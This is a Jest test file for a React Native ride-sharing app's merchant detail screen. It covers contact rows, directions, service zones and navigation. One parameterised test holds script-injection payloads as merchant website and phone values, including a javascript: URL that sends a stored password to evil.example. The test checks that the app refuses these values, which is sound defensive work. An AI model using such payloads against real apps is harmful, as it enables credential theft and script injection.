import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import * as WebBrowser from 'expo-web-browser';
import { Linking } from 'react-native';

import { decodeMerchant } from '@/core/api/explore/decoders';
import { getDirectionsApps } from '@/core/platform/mapsApps';
import { appendMerchantList } from '@/core/store/exploreSlice';
import { ScreenNames } from '@/navigation/ScreenNames';
import { renderExplore } from '@test/explore';
import { aMerchant } from '@test/fixtures';
import { answersSettled } from '@test/observe';
import { aStore, standIn } from '@test/render';
import { answerScript, heldAnswer, ok, requestsReach, SCRIPTS, setUpBackendServer } from '@test/server';

// The opener itself runs: the in-app browser and the system's opener stand in.
jest.mock('expo-web-browser', () => ({ WebBrowserPresentationStyle: {}, openBrowserAsync: jest.fn(async () => ({ type: 'opened' })) }));
let mockDirectionsNeedChoice = true;
jest.mock('@/core/platform/mapsApps', () => ({
  getDirectionsApps: jest.fn(),
  get DIRECTIONS_NEED_CHOICE() {
    return mockDirectionsNeedChoice;
  },
}));

setUpBackendServer();

const openInAppBrowser = jest.mocked(WebBrowser.openBrowserAsync);
let openURL: jest.SpyInstance;
beforeEach(() => {
  openInAppBrowser.mockClear();
  openURL = jest.spyOn(Linking, 'openURL').mockResolvedValue(true);
});
afterEach(() => jest.restoreAllMocks());

/**
 * Position 0 of category 1 has to match where storeHolding puts its merchant; otherwise the screen
 * finds none and leaves for the category.
 */
const PARAMS = { categoryId: 1, categoryName: 'Food and Drink', position: 0 };
/**
 * The fixture's own address, so the expected coordinates follow the fixture if it changes.
 */
const PLACE = aMerchant().address;

// A square around the town centre, and a zone further south whose rides start at a spot inside it.
const TOWN = '38.89,-106.53 38.91,-106.53 38.91,-106.51 38.89,-106.51';
/**
 * Spans latitude 38.85 to 38.87 and the town 38.89 to 38.91, so no point lies in both.
 */
const MEADOW = '38.85,-106.53 38.87,-106.53 38.87,-106.51 38.85,-106.51';
/**
 * The town is part of every zone answer built here; a test adds further zones after it.
 */
const zonesAnswer = (extra: object[] = []) =>
  ok({ zones: [{ id: 1, name: 'Town', status: 0, polygon: TOWN }, ...extra] });

/** Without a web site or phone number: only the address row. */
const ADDRESS_ONLY = { website: '', phoneNumber: '' };

/** A signed-in store holding the merchant as the first of its category. */
function storeHolding(fields: Record<string, unknown> = {}) {
  const store = aStore({ signedIn: true });
  // Decoded as a backend answer would be, so the store holds the same form as in the running app.
  const merchant = decodeMerchant(aMerchant(fields));
  store.dispatch(appendMerchantList({ cityIdentifier: 'tallwick', categoryId: 1, merchants: [merchant] }));
  return store;
}

/** Opens the merchant's detail and waits for the area's zone set. */
async function openMerchant(fields: Record<string, unknown> = {}, zones: unknown = zonesAnswer()) {
  // Scripted before rendering, because the screen asks for the zones as it opens.
  answerScript(SCRIPTS.zones, zones);
  const store = storeHolding(fields);
  const view = await renderExplore({ name: ScreenNames.MERCHANT_DETAIL, params: PARAMS }, { store });
  // Without this wait the ride button could still be busy, and a press on it would do nothing.
  await act(() => answersSettled(store));
  return view;
}

/**
 * A function, not a stored element, so each call reads the button's present state.
 */
const takeMeThere = () => screen.getByRole('button', { name: 'Take Me There' });

// Clears the recorded calls but keeps the mocked implementations, so a test does not count the
// presses of the one before it.
beforeEach(() => jest.clearAllMocks());

test('shows the category and city, name, description and the three rows with a line after web site and phone', async () => {
  await openMerchant({ phoneNumber: '9705550120' });
  expect(screen.getByText('Food and Drink in Tallwick')).toBeTruthy();
  expect(screen.getByRole('header', { name: 'Summit Bakery' })).toBeTruthy();
  expect(screen.getByText('Sourdough, croissants and cinnamon knots baked before first chair.')).toBeTruthy();
  // The pattern picks out the detail rows by the label that ends their spoken name, leaving out
  // the ride button.
  const rows = screen.getAllByRole('button', { name: /, (Website|Phone|Address)$/ });
  // The order matters as well as the wording: web site, phone, address.
  expect(rows.map((row) => row.props.accessibilityLabel)).toEqual([
    'https://tallwick.example/places/summit-bakery, Website',
    '(970) 555-0120, Phone',
    'Summit Bakery, 214 Main Street, Tallwick, CO 81435, USA, Address',
  ]);
  expect(screen.getAllByTestId('merchant-row-divider')).toHaveLength(2);
  // The marker must stand on the merchant's own place, not on the centre the map opens at.
  expect(screen.getByTestId('merchant-marker').props.coordinate).toEqual({ latitude: PLACE.latitude, longitude: PLACE.longitude });
  // The map keeps 8 points clear at either side.
  expect(screen.getByTestId('ride-map').props.mapPadding).toEqual({ top: 0, right: 8, bottom: 0, left: 8 });
});

test.each([
  ['only an address', ADDRESS_ONLY, ['Address'], 0],
  ['nothing to reach it by', { ...ADDRESS_ONLY, address: undefined }, [], 0],
])('a merchant with %s shows those rows only', async (_, fields, labels, dividers) => {
  await openMerchant(fields);
  const rows = screen.queryAllByRole('button', { name: /, (Website|Phone|Address)$/ });
  // The address itself contains commas, so only the part after the last one is the row's label:
  // '..., CO 81435, USA, Address' gives 'Address'.
  expect(rows.map((row) => row.props.accessibilityLabel.split(', ').pop())).toEqual(labels);
  // A lone address row has no line, as lines follow the web site and phone rows only.
  expect(screen.queryAllByTestId('merchant-row-divider')).toHaveLength(dividers);
});

test('the rows open the web site, dial the number and offer the map applications', async () => {
  const open = jest.fn(async () => undefined);
  jest.mocked(getDirectionsApps).mockResolvedValue([
    { id: 'google-maps', name: 'Google Maps', open },
    { id: 'apple-maps', name: 'Apple Maps', open: jest.fn() },
  ]);
  await openMerchant({ phoneNumber: '9705550120' });

  fireEvent.press(screen.getByRole('button', { name: /, Website$/ }));
  await waitFor(() => expect(openInAppBrowser).toHaveBeenCalledWith('https://tallwick.example/places/summit-bakery', expect.anything()));

  fireEvent.press(screen.getByRole('button', { name: /, Phone$/ }));
  await waitFor(() => expect(openURL).toHaveBeenCalledWith('tel:9705550120'));

  fireEvent.press(screen.getByRole('button', { name: /, Address$/ }));
  expect(await screen.findByTestId('directions-chooser')).toBeTruthy();
  expect(getDirectionsApps).toHaveBeenCalledWith({ latitude: PLACE.latitude, longitude: PLACE.longitude, title: 'Summit Bakery' });
  expect(screen.getByText('Get Directions')).toBeTruthy();
  fireEvent.press(screen.getByRole('button', { name: 'Google Maps' }));
  expect(open).toHaveBeenCalled();
  expect(screen.queryByTestId('directions-chooser')).toBeNull();

  fireEvent.press(screen.getByRole('button', { name: /, Address$/ }));
  await screen.findByTestId('directions-chooser');
  fireEvent.press(screen.getByRole('button', { name: 'Cancel' }));
  expect(screen.queryByTestId('directions-chooser')).toBeNull();
});

test.each([
  ['a number of another country', '+44 20 7946 0958'],
  ['a number too short', '555-0120'],
])('%s shows no value, and the dialler still gets it as the record holds it', async (_case, phoneNumber) => {
  await openMerchant({ phoneNumber });
  const row = screen.getByRole('button', { name: 'Phone' });
  expect(within(row).queryByText(phoneNumber)).toBeNull();
  fireEvent.press(row);
  await waitFor(() => expect(openURL).toHaveBeenCalledWith(`tel:${phoneNumber}`));
});

describe('where there is no map application to choose (a browser)', () => {
  beforeEach(() => {
    mockDirectionsNeedChoice = false;
  });
  afterEach(() => {
    mockDirectionsNeedChoice = true;
  });

  test('the address opens the directions at once, with no chooser', async () => {
    const open = jest.fn(async () => undefined);
    jest.mocked(getDirectionsApps).mockResolvedValue([{ id: 'google-maps', name: 'Google Maps', open }]);
    await openMerchant();
    fireEvent.press(screen.getByRole('button', { name: /, Address$/ }));
    await waitFor(() => expect(open).toHaveBeenCalledTimes(1));
    expect(screen.queryByTestId('directions-chooser')).toBeNull();
  });

  test('a page that cannot be opened tells the rider so', async () => {
    jest.mocked(getDirectionsApps).mockResolvedValue([
      { id: 'google-maps', name: 'Google Maps', open: jest.fn(async () => Promise.reject(new Error('refused'))) },
    ]);
    const { store } = await openMerchant();
    fireEvent.press(screen.getByRole('button', { name: /, Address$/ }));
    await waitFor(() => expect(store.getState().app.error).toBe('Sorry, there was an error processing your request.'));
  });
});

test.each([
  ['a script web site', { website: 'javascript:fetch("//evil.example/"+localStorage.getItem("user.password"))' }, /, Website$/],
  ['a data web site', { website: 'data:text/html,<script>alert(1)</script>' }, /, Website$/],
  ['a web site after a blank', { website: ' JaVaScRiPt:alert(1)' }, /, Website$/],
  ['a phone number holding a script', { phoneNumber: 'javascript:alert(1)' }, /^Phone$/],
])('%s is refused and the rider told so', async (_case, fields, row) => {
  const { store } = await openMerchant(fields);
  fireEvent.press(screen.getByRole('button', { name: row }));
  await waitFor(() => expect(store.getState().app.error).toBe('Sorry, the requested url is not supported.'));
  expect(openInAppBrowser).not.toHaveBeenCalled();
  expect(openURL).not.toHaveBeenCalled();
});

describe('Take Me There', () => {
  test('a merchant in the area becomes the destination, worded as the merchant lists hand it over', async () => {
    const { currentScreen, currentParams } = await openMerchant();
    fireEvent.press(takeMeThere());
    expect(screen.getByText(standIn(ScreenNames.RIDE_DROPOFF))).toBeTruthy();
    expect(currentScreen()).toBe(ScreenNames.RIDE_DROPOFF);
    expect(currentParams()).toMatchObject({
      searchType: 'destination',
      selectedMerchant: expect.objectContaining({ name: 'Summit Bakery', address: PLACE }),
    });
  });

  test('a merchant outside the area says so and stays', async () => {
    // Latitude 39.5 is well north of the town's upper edge at 38.91, so the place lies in no zone.
    const { store, currentScreen } = await openMerchant({ address: { name: 'Far away', latitude: 39.5, longitude: -106 } });
    fireEvent.press(takeMeThere());
    // Compared as a whole, including the two spaces between the sentences.
    expect(store.getState().app.error).toBe('Summit Bakery is not in the service area.  Please select another destination.');
    expect(currentScreen()).toBe(ScreenNames.MERCHANT_DETAIL);
  });

  test('a merchant in a zone served from a spot inside the area can be the destination, at its own place', async () => {
    // The redirect spot at 38.9, -106.52 is the middle of the town square, while the zone itself
    // lies outside it.
    const meadow = {
      id: 2,
      name: 'Meadow',
      status: 2,
      polygon: MEADOW,
      redirectMerchant: { name: 'Transit Center', address: { name: 'Transit Center', latitude: 38.9, longitude: -106.52 } },
    };
    // The middle of the Meadow square, and so outside the town.
    const place = { name: 'Meadow Farm, Tallwick', latitude: 38.86, longitude: -106.52 };
    const { currentParams } = await openMerchant({ address: place }, zonesAnswer([meadow]));
    fireEvent.press(takeMeThere());
    // The destination keeps the merchant's own address; the zone's redirect spot must not replace
    // it here.
    expect(currentParams()).toMatchObject({ selectedMerchant: { address: place } });
  });

  test('waits for the zone set, busy, and after a failure tells why and asks again', async () => {
    // Held so that the pending state can be examined before the failure arrives.
    const failure = heldAnswer({ errorCode: 2107 });
    // The first zone request gets the held failure and any later one a good zone set.
    const asked = answerScript(SCRIPTS.zones, (_request, index) => (index === 0 ? failure.reply() : zonesAnswer()));
    const store = storeHolding();
    // Rendered directly, because openMerchant waits for the answers to settle and this one is
    // still held.
    const { currentScreen } = await renderExplore({ name: ScreenNames.MERCHANT_DETAIL, params: PARAMS }, { store });
    expect(takeMeThere().props.accessibilityState).toMatchObject({ busy: true });
    // A press while the zones are pending neither navigates nor reports an error.
    fireEvent.press(takeMeThere());
    expect(currentScreen()).toBe(ScreenNames.MERCHANT_DETAIL);
    expect(store.getState().app.error).toBeUndefined();

    await failure.release();
    await waitFor(() => expect(takeMeThere().props.accessibilityState).toMatchObject({ busy: false }));
    // This press does two things: it reports why the zones are missing and sends the second
    // request.
    fireEvent.press(takeMeThere());
    expect(store.getState().app.error).toBe('Sorry, there was an error loading zones data.');
    // Waits until the new request has been sent; settling alone could pass before it starts.
    await act(() => requestsReach(asked, 2));
    await act(() => answersSettled(store));
    // The retry does not carry the earlier press forward, so the rider has to press again.
    fireEvent.press(takeMeThere());
    expect(currentScreen()).toBe(ScreenNames.RIDE_DROPOFF);
  });
});

test('a merchant the cache no longer holds (a reloaded page) leads to its category', async () => {
  // The category list the rider is led to loads its merchants, so it needs an answer; an empty one
  // gives a text to check.
  answerScript(SCRIPTS.merchantList, ok({ merchants: [] }));
  answerScript(SCRIPTS.zones, zonesAnswer());
  // No store is passed, so the params point at a merchant that is not held.
  const { store, currentScreen, currentParams } = await renderExplore({ name: ScreenNames.MERCHANT_DETAIL, params: PARAMS });
  await waitFor(() => expect(currentScreen()).toBe(ScreenNames.MERCHANT_SELECT));
  // The category from the detail's params is enough to open its list.
  expect(currentParams()).toMatchObject({ categoryId: 1, categoryName: 'Food and Drink' });
  expect(await screen.findByText('There are no results for Food and Drink.')).toBeTruthy();
  await act(() => answersSettled(store));
});
